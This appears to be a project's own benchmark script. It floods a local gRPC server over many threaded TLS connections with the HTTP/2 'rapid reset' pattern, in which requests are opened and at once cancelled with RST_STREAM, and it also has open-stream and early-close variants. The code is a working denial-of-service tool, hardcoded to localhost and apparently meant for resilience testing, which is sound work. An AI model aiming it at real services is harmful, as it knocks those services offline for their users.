"""Rapid reset: complete requests (HEADERS, then DATA with END_STREAM), each cancelled with
RST_STREAM CANCEL, sent in batches on CONNECTIONS TLS connections (a thread each) for SECONDS; a
reader thread per connection drains the socket and answers SETTINGS and PING. A connection the
server ends (GOAWAY or closed) is opened again.

  rapid_reset.py [--method=NAME] [--encoding=NAME] [--batch=N] [--mode=together|apart|open|close] [--most=N]
                 PORT CONNECTIONS SECONDS [SRS]

--method: the calls (default ListBoreholes in SRS, default ""; any other name of the service, known
or not, with only the credentials in its request: GetBoreholeCount counts every borehole);
--encoding: a grpc-encoding header in each request; --batch: streams a write (default 50); --mode:
"together" (default) writes each reset right after its request, in the write of the batch, "apart"
writes the batch's requests, then 2 ms later its resets in a write of their own, "open" writes only
the requests' HEADERS, never ended nor reset, the server's answers read all the same, "close" writes
one batch of requests, never reset, and closes the connection 2 ms later; --most: the
streams a connection's thread writes at the most, then it holds its connection to the end (where
open streams cost the server memory, a fast client would otherwise take the whole machine's).
Prints one line of counts at the end (streams written: the server may not have read the last ones
of a connection it ended; frames read by kind, the server's resets by code)."""

import collections
import os
import select
import socket
import ssl
import struct
import sys
import threading
import time

sys.path.insert(0, os.path.join(os.path.dirname(os.path.abspath(__file__)), "..", "tests", "dispatch"))
from stalled_streams import call, credentials, frame, h2_tls_context, list_boreholes_call, literal  # noqa: E402

CANCEL = 8
HEADERS, DATA, RST_STREAM, SETTINGS, PING, GOAWAY, WINDOW_UPDATE = 1, 0, 3, 4, 6, 7, 8
APART_S = 0.002
USER = "bench"  # without credentials the server refuses at once


class Connection:
    """One TLS connection used by a writer and a reader thread; the SSL object is only touched under
    the lock and without blocking (OpenSSL objects are not shared between threads otherwise). Without
    `reading` there is no reader: once the TLS handshake is done the socket is never read."""

    def __init__(self, context, port, reading=True):
        self.sock = context.wrap_socket(socket.create_connection(("127.0.0.1", port)))
        self.sock.setblocking(False)
        self.lock = threading.Lock()
        self.closed = False
        self.replies = []  # frames the reader wants sent (acks); only the writer sends
        self.goaways = []
        self.frames_read = collections.Counter()
        self.resets = collections.Counter()  # the server's RST_STREAM by code
        self.reader = threading.Thread(target=self.read_all, daemon=True) if reading else None
        if self.reader:
            self.reader.start()

    def send(self, data, until=float("inf")):
        """Writes `data` as the socket takes it, giving up at `until` (time.monotonic()) or when the
        connection is closed; the bytes written."""
        view = memoryview(data)
        while view and not self.closed and time.monotonic() < until:
            with self.lock:
                try:
                    view = view[self.sock.send(view):]
                    continue
                except (ssl.SSLWantWriteError, ssl.SSLWantReadError, BlockingIOError):
                    pass
                except OSError:
                    self.closed = True
                    break
            select.select([], [self.sock], [], 0.05)
        return len(data) - len(view)

    def read_all(self):
        buf = bytearray()
        while not self.closed:
            select.select([self.sock], [], [], 0.05)
            with self.lock:
                if self.closed:
                    break
                try:
                    while True:
                        chunk = self.sock.recv(65536)
                        if not chunk:
                            self.closed = True
                            break
                        buf += chunk
                except (ssl.SSLWantReadError, ssl.SSLWantWriteError, BlockingIOError):
                    pass
                except OSError:
                    self.closed = True
            at = 0
            while len(buf) - at >= 9:
                length = int.from_bytes(buf[at:at + 3], "big")
                if len(buf) - at < 9 + length:
                    break
                kind, flags, payload = buf[at + 3], buf[at + 4], bytes(buf[at + 9:at + 9 + length])
                self.frames_read[kind] += 1
                if kind == SETTINGS and not flags & 1:
                    self.replies.append(frame(SETTINGS, 1, 0, b""))
                elif kind == PING and not flags & 1:
                    self.replies.append(frame(PING, 1, 0, payload))
                elif kind == GOAWAY:
                    self.goaways.append(int.from_bytes(payload[4:8], "big"))
                elif kind == RST_STREAM:
                    self.resets[int.from_bytes(payload[:4], "big")] += 1
                at += 9 + length
            del buf[:at]

    def close(self):
        with self.lock:
            self.closed = True
            try:
                self.sock.close()
            except OSError:
                pass
        if self.reader:
            self.reader.join()


READ_NAMES = {HEADERS: "headers_read", DATA: "data_read", RST_STREAM: "rst_stream_read"}


def hold(conn, end):
    """Keeps a connection to `end` without new streams, the server's frames read and acknowledged."""
    while time.monotonic() < end and not conn.closed and not conn.goaways:
        while conn.replies:
            conn.send(conn.replies.pop(0))
        time.sleep(0.05)


def attack(port, context, end, shape, totals, lock):
    block, body, batch, mode, most = shape
    streams = opened = 0
    counts = collections.Counter()
    while time.monotonic() < end and streams < most:
        try:
            conn = Connection(context, port)
        except OSError:
            counts["connect failed"] += 1
            time.sleep(0.05)
            continue
        opened += 1
        out = b"PRI * HTTP/2.0\r\n\r\nSM\r\n\r\n" + frame(SETTINGS, 0, 0, b"") + frame(
            WINDOW_UPDATE, 0, 0, struct.pack(">I", 1 << 30))
        sid = 1
        # After a GOAWAY the server takes no new stream: the next connection does.
        while time.monotonic() < end and streams < most and sid < (1 << 31) - 2 * batch and not conn.goaways:
            while conn.replies:
                out += conn.replies.pop(0)
            resets = b""
            for _ in range(batch):
                out += frame(HEADERS, 4, sid, block)
                if mode != "open":  # an open request is never ended nor reset
                    out += frame(DATA, 1, sid, body)
                if mode in ("together", "apart"):
                    reset = frame(RST_STREAM, 0, sid, struct.pack(">I", CANCEL))
                    if mode == "apart":
                        resets += reset
                    else:
                        out += reset
                sid += 2
            if conn.send(out) < len(out):
                break
            if mode == "apart":
                time.sleep(APART_S)
                if conn.send(resets) < len(resets):
                    break
            streams += batch
            out = b""
            if mode == "close":
                time.sleep(APART_S)
                break
        if streams >= most:
            hold(conn, end)
        conn.close()
        counts.update(f"GOAWAY {code}" for code in conn.goaways)
        counts.update({name: conn.frames_read[kind] for kind, name in READ_NAMES.items()})
        counts.update({f"rst_stream_code_{code}": n for code, n in conn.resets.items()})
    with lock:
        totals["streams_written"] += streams
        totals["connections"] += opened
        totals.update(counts)


def main():
    options = [a for a in sys.argv[1:] if a.startswith("--")]
    args = [a for a in sys.argv[1:] if not a.startswith("--")]
    method, encoding, batch, mode, most = "ListBoreholes", None, 50, "together", float("inf")
    for option in options:
        name, _, value = option.partition("=")
        if name == "--method" and value.isidentifier():
            method = value
        elif name == "--encoding" and value:
            encoding = value
        elif name == "--batch" and value.isdigit() and int(value) > 0:
            batch = int(value)
        elif name == "--mode" and value in ("together", "apart", "open", "close"):
            mode = value
        elif name == "--most" and value.isdigit() and int(value) > 0:
            most = int(value)
        else:
            raise SystemExit(f"unknown option {option}")
    if len(args) not in (3, 4):
        raise SystemExit(__doc__)
    port, connections, seconds = int(args[0]), int(args[1]), float(args[2])
    srs = args[3] if len(args) > 3 else ""
    if method == "ListBoreholes":
        block, body = list_boreholes_call(srs, USER)
    else:
        block, body = call(method, credentials(2, USER))
    if encoding:
        block += literal("grpc-encoding", encoding)
    context = h2_tls_context()
    totals, lock = collections.Counter(), threading.Lock()
    end = time.monotonic() + seconds
    shape = (block, body, batch, mode, most)
    threads = [threading.Thread(target=attack, args=(port, context, end, shape, totals, lock))
               for _ in range(connections)]
    for t in threads:
        t.start()
    for t in threads:
        t.join()
    print(" ".join(f"{k.replace(' ', '_')}={v}" for k, v in sorted(totals.items())))


if __name__ == "__main__":
    main()
